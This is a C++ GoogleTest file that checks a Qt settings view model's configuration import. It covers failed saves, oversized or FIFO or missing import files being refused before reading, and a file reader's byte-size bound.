TEST_F(TransferTest, AFailedConfirmationKeepsTheWindowsCopy)
{
    auto failing = std::make_shared<FailingConfigurationStore>(importable());
    failing->failImports = true;
    SettingsViewModel& vm = makeModelOver(failing);
    // The import decodes, but the store refuses to save it. The model keeps its current
    // configuration and shows no transfer message.
    runTask(vm.prepareImport(ConfigurationCoder::encode(AppConfiguration{}), QStringLiteral("e.json")));
    runTask(vm.confirmImport());
    EXPECT_EQ(vm.errorMessage(),
              QStringLiteral("Configuration could not be imported: Invalid configuration: Custom action names cannot be empty."));
    EXPECT_EQ(vm.configuration(), importable());
    EXPECT_FALSE(vm.configurationTransferMessage());
}

TEST_F(TransferTest, UnreadableImportFilesAreRefusedBeforeTheyAreRead)
{
    // The big file is extended by resize, not written, and is one byte over the limit. The FIFO
    // could block a reader that has no writer, so these checks must fail before any read.
    SettingsViewModel& vm = makeModel();
    writeFile(path(QStringLiteral("big.json")), QByteArray());
    ASSERT_TRUE(QFile::resize(path(QStringLiteral("big.json")), ImportFileReader::maximumFileSize + 1));
    ASSERT_EQ(::mkfifo(QFile::encodeName(path(QStringLiteral("pipe.json"))).constData(), 0600), 0);

    struct Case {
        QString file;
        QString reason;
    };
    const std::vector<Case> cases = {
        {QStringLiteral("big.json"), QStringLiteral("the file is larger than 16 MiB, more than any configuration needs")},
        {QStringLiteral("pipe.json"), QStringLiteral("it is not a regular file")},
        {QStringLiteral("absent.json"), QStringLiteral("the file does not exist")},
    };
    for (const Case& entry : cases) {
        SCOPED_TRACE(entry.file.toStdString());
        chooser->importFile = path(entry.file);
        runTask(vm.importConfiguration());
        // The error quotes the full path between curly quotes, and the reason is the one the
        // reader gives for each case.
        EXPECT_EQ(vm.errorMessage(), QStringLiteral("Configuration could not be read: Could not read \u201C%1\u201D: %2.")
                                         .arg(path(entry.file), entry.reason));
        EXPECT_FALSE(vm.isShowingImportConfirmation());
    }
}

// A 16-byte file fits a bound of 16 exactly and comes back whole. With a bound of 15, the same
// file throws FileError instead of returning a shortened read.
TEST(ImportFileReaderTests, ReadsUpToTheBoundAndNotAByteMore)
{
    QTemporaryDir folder;
    const QString file = folder.filePath(QStringLiteral("f.json"));
    writeFile(file, QByteArray(16, 'x'));
    EXPECT_EQ(ImportFileReader::read(file, 16), QByteArray(16, 'x'));
    EXPECT_THROW(ImportFileReader::read(file, 15), FileError);
}

} // namespace
} // namespace varnulo::test
